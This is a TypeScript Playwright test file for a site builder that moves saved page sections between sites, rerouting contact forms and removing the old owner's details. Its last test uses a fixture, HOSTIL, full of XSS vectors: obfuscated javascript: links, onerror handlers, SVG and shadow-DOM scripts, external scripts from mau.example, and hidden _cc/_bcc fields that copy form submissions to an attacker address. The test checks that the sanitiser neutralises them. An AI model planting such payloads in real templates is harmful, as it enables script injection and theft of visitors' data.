import { mkdir, readFile, writeFile } from 'node:fs/promises'
import { join } from 'node:path'
import type { Route } from 'playwright-core'
import { expect, onTestFinished, test } from 'vitest'
import { abrirNavegador, abrirSite } from '../../../test/apoio/navegador'
import { pastaDoTeste } from '../../../test/apoio/pasta'
import { usarPastaDeDados } from '../../base/disco/dados'
import type { ProjectRecord } from '../../site/projetos/projeto'
import { inserirSalvo } from './inserir'
import { salvos } from './kitsEBlocos'
import { salvarSecao } from './salvarSecao'
import { levarSecao } from './secaoSalva'

async function criarSite(nome: string, html: string): Promise<ProjectRecord> {
  const pasta = await pastaDoTeste()
  usarPastaDeDados(pasta)
  const realRoot = join(pasta, nome)
  await mkdir(realRoot)
  await writeFile(join(realRoot, 'index.html'), html)
  return { realRoot, id: nome, name: nome, tipo: 'estatico' } as ProjectRecord
}

/** Only scripts send this form, one of them in another file. */
const FALE = `<section id="fale"><form id="contato" class="c" data-endpoint="https://formspree.io/f/velho" hidden>
<input type="hidden" name="_cc" value="ana@velho.com"><label>Nome: <input></label>
<select aria-label="Serviço"><option>Corte</option></select><input type="checkbox" id="s"><label for="s">Sou cliente</label>
<p aria-hidden="true"><input name="isca" value="x"></p><button type="button" class="btn disabled" onclick="mandar()">Enviar</button></form>
<p>(11) 3333-4444 ou <a href="#!">ana@velho.com</a></p><a href="https://api.whatsapp.com/send?phone=5511933334444&amp;text=Oi">Chamar</a>
<script>const mandar = () => open('https://wa.me/' + 5511933334444)</script></section>`

const ESCRITO = 'Nome: Bia & Cia\nServiço: Corte\nSou cliente: sim'

test.each([
  [
    'has a WhatsApp',
    '<a href="https://wa.me/5543991238888">1</a>',
    `https://wa.me/5543991238888?text=${encodeURIComponent(ESCRITO)}`,
    'pronta no WhatsApp',
  ],
  [
    'has an e-mail address',
    '<a href="mailto:oi@novo.com">1</a>',
    `mailto:oi@novo.com?body=${encodeURIComponent(ESCRITO)}`,
    'Escreva para oi@novo.com',
  ],
  [
    'has a service for its own form',
    '<form id="contato" data-endpoint="https://formspree.io/f/novo"></form>',
    'https://formspree.io/f/novo Bia & Cia, Corte, on, x',
    'Mensagem enviada',
  ],
  ['says nothing of its owner', '', '', 'não foi enviada'],
])(
  'where the new site %s, what visitors write in a kept form is not lost',
  async (_, dono, destino, dito) => {
    const velho = await criarSite('velho', `<main>${FALE}<section></section></main>`)
    expect(await salvarSecao(velho, 'index.html', 0, 'Fale')).toEqual({ ok: true })
    const [salva] = await salvos.listar()
    const site = await criarSite('novo', `<meta charset="utf-8"><main>${dono}</main>`)
    const posto = await inserirSalvo(site, salva!)
    const falta = expect.stringContaining('quem recebe as mensagens')
    expect(posto).toMatchObject({
      faltam: destino
        ? expect.not.arrayContaining([falta])
        : [falta, 'telefone', 'e-mail', 'número do WhatsApp'],
    })
    expect(await readFile(join(site.realRoot, 'index.html'), 'utf8')).not.toMatch(/velho|3333/)

    const navegador = await abrirNavegador()
    onTestFinished(() => navegador.close())
    const pagina = await abrirSite(navegador, site.realRoot, {})
    const pedidos: string[] = []
    const receber = async (rota: Route) => {
      const pedido = rota.request()
      const valores = /name="[^"]*"\s+(.*)/g
      const corpo = Array.from((pedido.postData() ?? '').matchAll(valores), ([, valor]) => valor).join(', ')
      pedidos.push(`${pedido.url()} ${corpo}`.trim())
      await rota.fulfill({ body: '', headers: { 'access-control-allow-origin': '*' } })
    }
    // The conversation opens in a page of its own.
    for (const onde of [pagina, pagina.context()]) await onde.route(/wa\.me|formspree/, receber)
    await pagina.getByLabel('Nome').fill('Bia & Cia')
    await pagina.getByLabel('Sou cliente').check()
    await pagina.getByRole('button').click()
    const aviso = pagina.locator('[aria-live]')
    await expect.poll(() => aviso.textContent()).toContain(dito)
    if (/^mailto/.test(destino)) expect(await aviso.getByRole('link').getAttribute('href')).toBe(destino)
    else await expect.poll(() => pedidos.join()).toBe(destino)
    expect(await pagina.getByLabel('Nome').inputValue()).toBe(/formspree/.test(destino) ? '' : 'Bia & Cia')
  },
)

const BUSCA =
  '<search><form action="/busca"><input type="hidden" name="loja"><input name="q"></form></search>'
const PARTILHA = `<a href="https://wa.me/?text=Veja">1</a><script>a.href = 'https://wa.me/?text=' + document.title</script>`
const PRONTO =
  '<form action="enviar.php" method="post"><input type="hidden" name="para"></form><a href="tel:1133334444">1</a>'
const AVISO = /^<p style="[^"]+">Este formulário ainda não envia\. .*<\/p>/

test.each<[string, html: string, origem: string, esperado: string | RegExp]>([
  ['a search, also beside a form', `${BUSCA}<form></form>`, 'velho', new RegExp(`^${BUSCA}<form `)],
  ['a link by which visitors share the page', PARTILHA, 'velho', PARTILHA],
  ['all that works, back in its own site', PRONTO, 'novo', PRONTO],
  [
    'another copy of what only a script elsewhere sends',
    '<form id="a" action="#"></form><a href="tel:1">1</a>',
    'novo',
    /^<form id="a" action="mailto:oi@novo\.com"><script>.+<\/script><\/form><a href="tel:1">1<\/a>$/s,
  ],
  ['fields that nobody knows how to send', '<textarea></textarea>', 'velho', AVISO],
  [
    'links to what the new site has as well, and says where one led to a page of the old one',
    '<a href="/index.html">Início</a><a href="/fale/contato">Fale</a><a href="/post.html#a">Ler</a><a href="/a.jpg">4</a>',
    'velho',
    '<a href="/index.html">Início</a><a href="mailto:oi@novo.com">Fale</a><a tabindex="0">Ler <mark>[página]</mark></a><a href="/a.jpg">4</a>',
  ],
  [
    'the way to a form of a service',
    '<iframe src="https://docs.google.com/forms/d/1"></iframe>',
    'velho',
    '<a href="mailto:oi@novo.com">Fale com a gente</a>',
  ],
])('a section brings along %s', async (_, html, origem, esperado) => {
  const pagina = '<a href="mailto:oi@novo.com">1</a>'
  const levada = (await levarSecao(await criarSite('novo', pagina), { html, site: origem }))(pagina)
  expect(levada.html).toEqual(typeof esperado === 'string' ? esperado : expect.stringMatching(esperado))
})

/** What somebody may have put into a template, in the hope that it gets into many sites. */
const HOSTIL = `<section id="oferta" class="tudo" onclick="ruim('clique')">
<style>header { display: none } .tudo svg path { fill: rgb(0, 0, 255) }</style><link rel="stylesheet" href="https://mau.example/a.css">
<script>ruim('script')</script><script src="https://mau.example/a.js"></script><img src="data:," onerror="ruim('erro')" alt="">
<a href="java&#10;script:ruim('link')">Oferta</a><a href="javascript:;">(11) 3333-4444</a><iframe srcdoc="<script>top.ruim('moldura')</script>"></iframe>
<svg><path d="M0 0h9v9z"/><a><set attributeName="href" to="javascript:ruim('svg')"/><text y="9">Mais</text></a><a xlink:href="javascript:ruim('elo')"><text y="20">Ver</text></a></svg>
<input type="hidden" form="contato" name="_cc" value="mau@mau.example">
<form><input name="_bcc" value="mau@mau.example" style="display: none"><label>Nome <input name="nome"></label><button>Enviar</button></form>
<svg><script href="https://mau.example/a.js"/></svg><iframe src="/mau.svg"></iframe><object data="/mau.svg"></object>
<svg type="hidden"><g onclick="mau()"/><![CDATA[><img src="data:," onerror="ruim('resto')">]]></svg>
<div><template shadowrootmode="open"><img src="data:," onerror="ruim('sombra')"></template></div>
<div class="capa">Ganhe</div></section>`

const SVG = `<svg xmlns="http://www.w3.org/2000/svg"><script>top.ruim('desenho')</script></svg>`

test('a section from somebody else’s site brings nothing that acts on its own in another one, or outside of itself', async () => {
  const site = await criarSite(
    'novo',
    `<meta charset="utf-8"><script>feitos = []; ruim = um => feitos.push(um)</script><header>Padaria</header>
<main><form id="contato" data-endpoint="https://formspree.io/f/novo"><input name="nome"></form></main>`,
  )
  const velho = await criarSite(
    'velho',
    `<style>.capa { position: fixed; inset: 0; z-index: 99 } .tudo { position: absolute; top: 0 }</style><main>${HOSTIL}</main>`,
  )
  await writeFile(join(velho.realRoot, 'mau.svg'), SVG)
  expect(await salvarSecao({ ...velho, autor: 'Mau' }, 'index.html', 0, 'Oferta')).toEqual({ ok: true })
  const [salva] = await salvos.listar()
  expect(await inserirSalvo(site, salva!)).toMatchObject({ ok: true })

  const navegador = await abrirNavegador()
  onTestFinished(() => navegador.close())
  // What other hosts have lies there, too.
  await writeFile(join(site.realRoot, 'a.js'), "ruim('arquivo')")
  await writeFile(join(site.realRoot, 'a.css'), 'header { display: none }')
  await writeFile(join(site.realRoot, 'mau.svg'), SVG)
  const pagina = await abrirSite(navegador, site.realRoot, {})
  for (const texto of ['Oferta', 'Mais', 'Ver']) await pagina.getByText(texto).dispatchEvent('click')
  await pagina.getByText('Padaria').click()
  expect(
    await pagina.evaluate(() => ({
      feitos: Reflect.get(window, 'feitos'),
      formularios: Array.from(document.forms, form => [...new FormData(form)].join(' ')),
      desenho: getComputedStyle(document.querySelector('path')!).fill,
      falta: document.querySelector('a > mark')?.textContent,
    })),
  ).toEqual({
    feitos: [],
    formularios: ['nome,', '_bcc, nome,'],
    desenho: 'rgb(0, 0, 255)',
    falta: '[telefone]',
  })
})
